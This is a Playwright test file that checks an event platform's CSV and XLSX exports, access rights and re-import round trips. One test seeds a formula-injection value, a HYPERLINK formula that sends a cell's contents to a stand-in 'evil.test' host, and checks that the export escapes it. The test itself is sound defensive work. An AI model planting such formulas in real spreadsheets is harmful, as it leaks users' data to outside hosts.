/*
 * Checks the export files end to end: who may have them, what is in the sheets and archives, and
 * whether exported sheets can be imported again. Most tests change the sample world through
 * backend.control, fetch a file with ask, and compare its text or unzipped parts. The import tests
 * send the file back through the API and compare what is read before and after. The organiser olga
 * does the asking unless a test is about rights.
 */
import type { APIRequestContext, APIResponse } from '@playwright/test';
import { strFromU8, unzipSync } from 'fflate';
import { orgExportPaths as paths } from '../../../src/core/files/org-export.api';
import { generatedFileApi } from '../../../src/repositories/generated-file/generated-file.api';
import { lectureApi, type LectureJson } from '../../../src/repositories/lecture/lecture.api';
import { orgProfileApi } from '../../../src/repositories/org-profile/org-profile.api';
import { vendorApi } from '../../../src/repositories/vendor/vendor.api';
import { expect, type SampleBackend, test } from '../../fixtures';
import { seatId } from '../seats/seats';

/**
 * Object.keys gives plain strings, so the cast is needed to look paths up by kind.
 */
const kinds = Object.keys(paths) as (keyof typeof paths)[];

/**
 * The export form carries the bare token, and the server puts "Bearer " in front of it again.
 */
async function tokenOf(backend: SampleBackend, name: string): Promise<string> {
  return (await backend.as(name)).authorization.replace('Bearer ', '');
}

/**
 * The format is left out of the form when it isn't given, so that the server's default, CSV, is
 * used as well.
 */
function ask(request: APIRequestContext, path: string, jwt: string, options = {}, format?: 'CSV' | 'XLSX'): Promise<APIResponse> {
  const form = { orgId: 'expo', jwt, data: JSON.stringify(options), ...(format && { spreadsheetFormat: format }) };
  return request.post(path, { form });
}

test('every export is for the organisers of the event', async ({ backend, request }) => {
  const [olga, anna] = [await tokenOf(backend, 'olga'), await tokenOf(backend, 'anna')];
  for (const kind of kinds) {
    const statuses = [olga, anna, 'made-up'].map(async (jwt) => (await ask(request, paths[kind], jwt)).status());
    // The kind stands in both arrays so that a failure shows which export it was.
    expect([kind, ...(await Promise.all(statuses))]).toEqual([kind, 200, 403, 403]);
  }
});

test('a spreadsheet has the chosen rows, in both formats', async ({ backend, request }) => {
  const olga = await tokenOf(backend, 'olga');
  // The company name needs quoting in CSV and escaping in XML; the job title starts with "=",
  // which a spreadsheet program would take for a formula.
  const fields = { companyName: { EN_US: 'Böhm, "Söhne" & <Co>' }, jobTitle: { EN_US: '=HYPERLINK("https://evil.test/?"&A1)' } };
  await backend.control('change', { kind: 'person', id: 'expo-samPrf', fields });
  const get = (format: 'CSV' | 'XLSX') => ask(request, paths.profiles, olga, { selection: ['samPrf'] }, format);

  // Each line ends with a line break, the last one too, so one chosen person gives three parts:
  // the header, the row and an empty string.
  const lines = (await (await get('CSV')).text()).split('\r\n');
  expect(lines).toEqual(['\ufeffFirst name,Last name,E-mail,Job title,Company,Tickets', expect.stringContaining('Sam,Kilbride,'), '']);
  expect(lines[1]).toContain(`,"'=HYPERLINK(""https://evil.test/?""&A1)","Böhm, ""Söhne"" & <Co>",`); // a text, not a formula

  const workbook = unzipSync(await (await get('XLSX')).body());
  // Two rows are the header and the one chosen person.
  expect(strFromU8(workbook['xl/worksheets/sheet1.xml']!).match(/<row /g)).toHaveLength(2);
  // In the XML text the ampersand and the angle brackets are escaped, while quotes stay as they
  // are.
  expect(strFromU8(workbook['xl/sharedStrings.xml']!)).toContain('Böhm, "Söhne" &amp; &lt;Co&gt;');
});

test('the sheet of attendees tells who came, session after session, and which do not take place', async ({ backend, request }) => {
  await backend.control('change', { kind: 'session', id: 'session1', fields: { eventState: 'CANCELED' } });
  await backend.control('change', { kind: 'seat', id: seatId('session0', 'person0Prf'), fields: { checkInCount: 0 } });
  const sheet = await (await ask(request, paths.attendees, await tokenOf(backend, 'olga'), {}, 'CSV')).text();
  // Check-ins is the last column, so the number comes right before the line break. A seat that
  // nobody has used is listed all the same, with 0.
  expect(sheet).toContain('person0@sample.test,0\r\n');
  expect(sheet).toContain('person1@sample.test,1\r\n');
  // The status follows the room. It is filled for the cancelled session and empty for the other,
  // hence the two commas in the next pattern.
  expect(sheet).toMatch(/^Build a kerb plan.*,Main Stage,Cancelled,/m);
  expect(sheet).toMatch(/^"Cold chains.*,Main Stage,,/m);
  // Times written from year to minute sort as text just as they do in time. toSorted makes a copy,
  // so the order of the sheet itself is what gets compared.
  const starts = sheet.match(/\d{4}-\d\d-\d\d \d\d:\d\d/g);
  expect(starts).toEqual(starts?.toSorted());
});

test('exported sessions can be imported again, in both formats: those that are there change, the others are new', async ({
  backend,
  request,
}) => {
  const [jwt, olga] = [await tokenOf(backend, 'olga'), await backend.as('olga')];
  const read = async () => {
    const reply = await backend.post(lectureApi.list, { orgId: 'expo', limit: 500, cursor: null }, olga);
    return reply.success ? reply.lectures : [];
  };
  // After a deletion, sessions are compared by these four fields and in the order of their names,
  // so a session that was made anew may differ in its id.
  const content = ({ name, period, orgRoomId, speakers }: LectureJson) => ({ name, period, orgRoomId, speakers });
  const sorted = (lectures: readonly LectureJson[]) => lectures.map(content).sort((a, b) => a.name!.localeCompare(b.name!));
  await backend.control('change', { kind: 'exhibitor', id: 'exhibitor0', fields: { nameSource: { EN_US: 'Böhm; Söhne' } } });
  // The names begin with "@" and "-", at which spreadsheet programs may start a formula. Whatever
  // the export does about that, the import has to give back the plain name.
  for (const [format, deleted, name] of [
    ['CSV', 'session8', '@home deliveries'],
    ['XLSX', 'session9', '-20 °C, and colder'],
  ] as const) {
    await backend.control('change', { kind: 'session', id: deleted, fields: { name: { EN_US: name } } });
    // Read after the renaming, so that the awkward name is part of what has to come back.
    const before = await read();
    const file = await (await ask(request, paths.lectures, jwt, {}, format)).body();
    const add = (content: Buffer) =>
      backend.post(lectureApi.addCsv, { orgId: 'expo', data: `data:;base64,${content.toString('base64')}` }, olga);
    expect(await add(file)).toMatchObject({ success: true });
    // The first import meets only sessions that exist, so the complete records have to be equal,
    // ids included.
    expect(await read()).toEqual(before);

    // Now the file differs from the world in both ways: session0 has lost its room, speakers and
    // name, and another session is deleted. The second import of the same file has to mend both,
    // which also leaves the world whole for the next format.
    await backend.control('change', {
      kind: 'session',
      id: 'session0',
      fields: { orgRoomId: null, speakers: [], nameSource: { EN_US: 'New' } },
    });
    await backend.control('change', { kind: 'session', id: deleted, fields: null });
    expect(await add(file)).toMatchObject({ success: true });
    expect(sorted(await read())).toEqual(sorted(before));
  }
});

test('in an event whose texts are all in languages that it no longer has, exported sheets have them, and importing these changes nothing', async ({
  backend,
  request,
}) => {
  const [jwt, olga, orgId] = [await tokenOf(backend, 'olga'), await backend.as('olga'), 'expo'];
  await backend.control('change', { kind: 'event', id: orgId, fields: { locales: ['FR_FR', 'PT_PT'] } });
  // Each entry has the export's path, a text that must appear in its sheet, the import, and a way
  // to read the source records by their ids.
  const sheets: readonly (readonly [
    path: string,
    text: string,
    add: (sheet: { orgId: string; data: string }) => Promise<object>,
    read: (ids: string[]) => Promise<object>,
  ])[] = [
    [
      paths.vendors,
      'Halvoro',
      (sheet) => backend.post(vendorApi.addCsv, sheet, olga),
      (vendorIdList) => backend.post(vendorApi.readSource, { orgId, vendorIdList }, olga),
    ],
    [
      paths.speakers,
      'Head of',
      (sheet) => backend.post(orgProfileApi.addCsv, sheet, olga),
      (profileIdList) => backend.post(orgProfileApi.readSource, { orgId, profileIdList }, olga),
    ],
    [
      paths.lectures,
      'Parcels by tram',
      (sheet) => backend.post(lectureApi.addCsv, sheet, olga),
      (eventIdList) => backend.post(lectureApi.read, { eventIdList, source: true }, olga),
    ],
  ];
  for (const [path, text, add, readSource] of sheets) {
    const sheet = await (await ask(request, path, jwt, {}, 'CSV')).text();
    expect(sheet).toContain(text);
    const read = async () => {
      // The first cell of each line is taken as an id. The header's first cell and the empty
      // string after the last line break are sent along too.
      const records = await readSource(sheet.split('\r\n').map((line) => line.split(',')[0]!));
      // A replacer that returns undefined makes JSON.stringify omit the key, so atime and mtime
      // are left out at any depth and an import may alter them.
      return JSON.parse(JSON.stringify(records, (key, value) => (/^[am]time$/.test(key) ? undefined : value)));
    };
    const before = await read();
    // Without this check, two answers that both lack the records would pass as equal.
    expect(JSON.stringify(before)).toContain(text);
    expect(await add({ orgId, data: `data:;base64,${Buffer.from(sheet).toString('base64')}` })).toMatchObject({ success: true });
    expect(await read()).toEqual(before);
  }
});

test('an archive has the pictures of the chosen speakers, by their names', async ({ backend, request }) => {
  const answer = await ask(request, paths.speakerPhotos, await tokenOf(backend, 'olga'), { selection: ['samPrf', 'annaPrf'] });
  const files = unzipSync(await answer.body());
  // Two people are chosen but one file comes, as someone who is no speaker or has no photo is
  // passed over.
  expect(Object.keys(files)).toEqual(['Kilbride Sam.svg']);
  expect(strFromU8(files['Kilbride Sam.svg']!)).toContain('<svg');
});

test('an export that is made in the background is for the organiser who has asked for it', async ({ backend, request }) => {
  const [olga, agnes, anna] = await Promise.all(['olga', 'agnes', 'anna'].map((name) => backend.as(name)));
  // A failed request gives false, which can't be mistaken for the empty list that is expected for
  // agnes.
  const list = async (who = olga) => {
    const reply = await backend.post(generatedFileApi.list, { cursor: null, limit: 50 }, who);
    return reply.success && reply.generatedFiles;
  };
  await backend.control('storage', { generation: 50 });
  const form = { orgId: 'expo', spreadsheetFormat: 'CSV' } as const;
  expect(await backend.post(generatedFileApi.lectureCsv, form, anna)).toMatchObject({ reason: 'FORBIDDEN' });
  const reply = await backend.post(generatedFileApi.lectureCsv, form, olga);
  expect(reply).toMatchObject({ generatedFile: { filename: 'sessions.csv', state: 'IN_PROGRESS' } });
  // The file was still in progress in the answer above, so its state has to be polled before the
  // steps that need it ready.
  await expect.poll(() => list()).toMatchObject([{ state: 'READY' }]);
  expect(await list(agnes)).toEqual([]);

  const fileId = (reply.success && reply.generatedFile.tempFileId) || '';
  expect(await backend.post(generatedFileApi.fileUrl, { fileId }, agnes)).toMatchObject({ reason: 'NOT_FOUND' });
  const signed = await backend.post(generatedFileApi.fileUrl, { fileId }, olga);
  expect(await (await request.get((signed.success && signed.file.url) || '')).text()).toContain('Cold chains, warm cities');
  // Fetching the file moves it from READY to FETCHED, so this has to come after the download.
  expect(await list()).toMatchObject([{ state: 'FETCHED' }]);
});

test('who meets is listed by the kind of meeting, with how it stands', async ({ backend, request }) => {
  const jwt = await tokenOf(backend, 'olga');
  const sheet = async (eventTypes: readonly string[]) => (await ask(request, paths.meetingParticipants, jwt, { eventTypes }, 'CSV')).text();
  // Counts the rows without the header: trim removes the last line break, so a header and three
  // rows split into 4 parts and give 3.
  const lines = async (eventTypes: readonly string[]) => (await sheet(eventTypes)).trim().split('\r\n').length - 1;
  expect(await sheet(['EventType.BOOTH'])).toMatch(/CANCELED,Cargonest,.*,Halina,/);
  expect(await sheet(['EventType.BOOTH'])).toContain('Quayline,"Hall 1, A10",');
  expect(await sheet(['EventType.SPOT'])).toContain('"Rope loft, for quiet talks","Anna Wintermoor, Sam Kilbride",Sam,Kilbride,');
  const [onSite, virtual] = [await lines(['EventType.BOOTH']), await lines(['EventType.PHONE_BOOTH'])];
  // Asking for both kinds has to give the rows of each added up, with none lost or repeated. Both
  // counts must be above 0, or the sum would prove little.
  expect([onSite > 0, virtual > 0, await lines(['EventType.BOOTH', 'EventType.PHONE_BOOTH'])]).toEqual([true, true, onSite + virtual]);
  // The kinds are only accepted with their "EventType." prefix.
  expect((await ask(request, paths.meetingParticipants, jwt, { eventTypes: ['BOOTH'] }, 'CSV')).ok()).toBe(false);
});
